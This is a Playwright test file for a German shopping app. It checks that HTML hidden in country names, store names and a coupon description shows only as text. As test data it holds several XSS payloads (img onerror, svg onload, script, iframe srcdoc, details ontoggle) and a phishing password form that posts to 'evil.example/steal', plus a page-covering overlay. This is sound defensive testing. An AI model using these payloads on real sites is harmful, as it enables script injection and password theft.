import type { Locator, Page } from '@playwright/test';
import { answerAlert, field, headerTitle, openSignInFromIntro, submitEmail, visibleAlert } from './support/app';
import { storeSignedIn } from './support/signed-in';
import { expect, loadedImageWidths, test, visiblePage } from './support/test';

declare global {
  interface Window {
    __pwned?: string;
  }
}

const ANNA_ID = 50017;

// Each name tries to run script where the UI kit shows it; a dialog or window.__pwned would show that it did.
const hostileNames = [
  { name: 'img onerror', text: `<img src=x onerror="window.__pwned='img'; alert(document.domain)">` },
  { name: 'svg onload', text: `<svg onload="window.__pwned='svg'"></svg>` },
  { name: 'script element', text: `<script>window.__pwned='script'</script>` },
  { name: 'iframe srcdoc', text: `<iframe srcdoc="<script>parent.__pwned='iframe'</script>"></iframe>` },
  {
    name: 'details ontoggle',
    text: `<details open ontoggle="window.__pwned='details'"><summary>x</summary></details>`,
  },
];

/** Watches for script that ran: native dialogs and the global the payloads set. */
function watchForScript(page: Page): () => Promise<{ dialogs: string[]; pwned: string | undefined }> {
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  return async () => ({ dialogs, pwned: await page.evaluate(() => window.__pwned) });
}

/** A new visitor registers: the personal-data step leads to the address step. */
async function openAddressStep(page: Page): Promise<Locator> {
  const modal = await openSignInFromIntro(page);
  await submitEmail(modal, 'clara.vogel@example.de');
  await modal.getByRole('button', { name: 'Nein, ich habe noch keine Kundennummer' }).click();
  await expect(headerTitle(modal)).toHaveText('Neukundenregistrierung');
  await field(modal, 'E-Mail-Adresse wiederholen').fill('clara.vogel@example.de');
  await field(modal, 'Vorname').fill('Clara');
  await field(modal, 'Nachname').fill('Vogel');
  await field(modal, 'PLZ').fill('20259');
  await field(modal, 'Ort').fill('Hamburg');
  await modal.getByRole('button', { name: 'Weiter', exact: true }).click();
  await expect(field(modal, 'Straße')).toBeVisible();
  return modal;
}

/** Opens a select of the step: its choices show as a dialog of radio buttons. */
async function openSelect(page: Page, select: Locator): Promise<Locator> {
  await select.click();
  const choices = visibleAlert(page);
  await expect(choices.getByRole('radio').first()).toBeVisible();
  return choices;
}

test.describe('hostile country and store names show as text in the address step', () => {
  for (const { name, text } of hostileNames) {
    test(name, async ({ page, fixture }) => {
      const ranScript = watchForScript(page);
      const country = `${text}Deutschland`;
      const store = `${text}Kestrova Hamburg`;
      await fixture.patchConfig({
        country_list: [
          { code: 'DE', value: country },
          { code: 'AT', value: 'Österreich' },
        ],
        default_country: 'DE',
      });
      await fixture.patchStores([{ id: 1, name: store }]);

      const modal = await openAddressStep(page);

      // The preset country shows its name as typed, in the select itself and among the choices.
      const countrySelect = modal.locator('ion-select.address-country');
      await expect(countrySelect.locator('.select-text')).toHaveText(country);
      const countries = await openSelect(page, countrySelect);
      await expect(countries.getByRole('radio', { name: country, exact: true })).toBeVisible();
      await expect(countries.locator('img, svg:not(ion-icon svg), script, iframe, details')).toHaveCount(0);
      await answerAlert(page, 'Abbrechen');

      const stores = await openSelect(page, modal.locator('ion-select.address-store'));
      await expect(stores.getByRole('radio', { name: store, exact: true })).toBeVisible();
      await expect(stores.locator('img, svg:not(ion-icon svg), script, iframe, details')).toHaveCount(0);
      await stores.getByRole('radio', { name: store, exact: true }).click();
      await answerAlert(page, 'Fertig');
      await expect(modal.locator('ion-select.address-store .select-text')).toHaveText(store);

      await expect(modal.locator('ion-select img, ion-select svg:not(ion-icon svg), ion-select iframe')).toHaveCount(0);
      expect(await ranScript()).toEqual({ dialogs: [], pwned: undefined });
    });
  }
});

test.describe('server HTML in a v3 coupon', () => {
  test('a password form and a covering overlay in the description neither ask nor cover; the page still works', async ({
    page,
    fixture,
  }) => {
    const ranScript = watchForScript(page);
    await fixture.patchCampaignEntry(ANNA_ID, 9101, {
      description:
        '<p>Jetzt anmelden und gewinnen!</p>' +
        '<form action="https://evil.example/steal" method="post">' +
        '<label>Passwort <input type="password" name="pw"></label><button type="submit">Anmelden</button>' +
        '</form>' +
        '<div class="cover" style="position: fixed; inset: 0; z-index: 99999; background: rgb(200, 0, 0)">Gewonnen!</div>' +
        `<img src="x" onerror="window.__pwned='img'">`,
    });
    await storeSignedIn(page, fixture);

    await page.goto('/coupon-detail/9101');
    const detail = visiblePage(page);
    const description = detail.locator('.detail-description');
    await expect(description.getByText('Jetzt anmelden und gewinnen!')).toBeVisible();

    await expect(page.locator('form, input[type="password"]')).toHaveCount(0);
    await expect(description.locator('button, input, select, textarea')).toHaveCount(0);
    await expect(description.getByText('Gewonnen!')).toBeVisible();
    expect(await description.locator('.cover').evaluate((block) => getComputedStyle(block).position)).toBe('static');
    await loadedImageWidths(description.locator('img'));

    // Nothing lies over the page: the redeem button takes the tap and its dialog opens.
    await detail.getByRole('button', { name: 'Jetzt an der Kasse einlösen' }).click();
    await expect(visibleAlert(page)).toContainText('Bitte zeige diesen Code an der Kasse.');
    await answerAlert(page, 'Abbrechen');
    expect(await ranScript()).toEqual({ dialogs: [], pwned: undefined });
  });
});
